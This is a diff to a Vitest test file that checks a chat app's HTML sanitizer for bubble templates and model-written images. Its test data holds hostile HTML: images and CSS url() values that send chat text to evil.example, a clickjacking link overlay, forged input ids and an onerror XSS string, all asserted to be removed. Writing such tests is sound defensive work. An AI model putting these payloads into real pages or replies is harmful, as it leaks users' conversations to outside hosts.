@@ -1,6 +1,14 @@
 // @vitest-environment jsdom
 import { describe, expect, it } from 'vitest';
-import { isSafeImageSrc, parseStoredImage, sanitizeBubbleTemplate, sanitizeMarkdownHtml } from './sanitize';
+import {
+  fillBubbleText,
+  isSafeImageSrc,
+  parseDrawableImage,
+  parseStoredImage,
+  sanitizeBubbleTemplate,
+  sanitizeBubbleTemplateFragment,
+  sanitizeMarkdownHtml,
+} from './sanitize';
 import { renderMarkdown } from './markdown';
 import { escapeHtml } from './escape';
 
@@ -22,8 +30,54 @@ describe('bubble template profile', () => {
     ['<style>body{display:none}</style><p>x</p>', /<style/i],
     ['<a href="javascript:alert(1)">x</a>', /javascript:/i],
     ['<img src="data:text/html;base64,PHNjcmlwdD4=">', /data:text/i],
+    ['<img src="https://evil.example/p.gif">', /evil/],
+    ['<img src="{{BUBBLE_TEXT}}">', /BUBBLE_TEXT/],
+    ['<div style="background:url(https://evil.example/?t={{BUBBLE_TEXT}})">x</div>', /BUBBLE_TEXT|evil/],
+    ['<div style="background-image: url(\'//evil.example/a\')">x</div>', /evil/],
+    ['<div style="background-image: \\75 rl(https://evil.example/a)">x</div>', /evil/],
+    ['<div style="background-image: image-set(\'https://evil.example/a\' 1x)">x</div>', /evil/],
+    ['<table background="https://evil.example/a"><tr><td>x</td></tr></table>', /evil/],
+    ['<svg><rect fill="url(https://evil.example/p.svg#a)" /></svg>', /evil/],
+    ['<a href="https://evil.example" style="position:fixed;inset:0">点我</a>', /<a|href|evil/],
+    ['<video poster="https://evil.example/p.png"></video>', /evil/],
+    ['<data id="chatInput" value="forged"></data><p name="apiKey">x</p>', /id=|name=/],
   ])('removes the unsafe part of %s', (html, unsafe) => {
     expect(sanitizeBubbleTemplate(html)).not.toMatch(unsafe);
+  });
+
+  it('keeps what the designer writes: gradients, local pictures, positions', () => {
+    const html =
+      '<div class="message-content" style="position: relative; padding: 8px 12px; background: linear-gradient(135deg, rgba(255, 0, 0, 1), rgba(0, 0, 255, 1));">' +
+      '<span class="bubble-text" style="position: relative; z-index: 10; color: #333;">{{BUBBLE_TEXT}}</span></div>' +
+      '<img class="sticker-1" style="position: absolute; width: 40px; height: 40px; right: -12px; top: -10px; z-index: 11;" src="data:image/png;base64,iVBORw0KGgo=" alt="sticker">' +
+      '<div style="background: url(data:image/png;base64,iVBORw0KGgo=)">b</div>';
+    expect(sanitizeBubbleTemplate(html)).toBe(html);
+  });
+
+  it('puts the text in as a text node at the first placeholder in text only', () => {
+    const nodes = sanitizeBubbleTemplateFragment('<b title="{{BUBBLE_TEXT}}">前{{BUBBLE_TEXT}}后</b><i>{{BUBBLE_TEXT}}</i>');
+    expect(fillBubbleText(nodes, document.createTextNode('<img src=x onerror=alert(1)>'))).toBe(true);
+    const holder = document.createElement('div');
+    holder.append(nodes);
+    expect(holder.innerHTML).toBe('<b>前&lt;img src=x onerror=alert(1)&gt;后</b><i>{{BUBBLE_TEXT}}</i>');
+    expect(holder.querySelector('img')).toBeNull();
+  });
+});
+
+describe('parseDrawableImage', () => {
+  const saved = (src: string) => src === 'https://img.example/saved.png';
+  const converterForm = '<img src="https://lovemo.example/s.png" alt="开心" style="max-width: 150px; border-radius: 8px;">';
+  it.each([
+    ['<img src="data:image/png;base64,iVBO" alt="a">', true, true],
+    ['<img src="blob:https://app.example/1">', true, true],
+    ['<img src="https://img.example/saved.png">', true, true],
+    [converterForm, true, false],
+    ['<img src="https://evil.example/?chat=secret">', false, false],
+    ['<img src="https://evil.example/x.png" alt="开心" style="max-width: 150px;">', false, false],
+    ['<img src=https://evil.example/x.png>', false, false],
+  ])('%s → drawn %s when converted, %s when a model wrote it', (text, converted, written) => {
+    expect(parseDrawableImage(text, saved, true) !== null).toBe(converted);
+    expect(parseDrawableImage(text, saved, false) !== null).toBe(written);
   });
 });
 
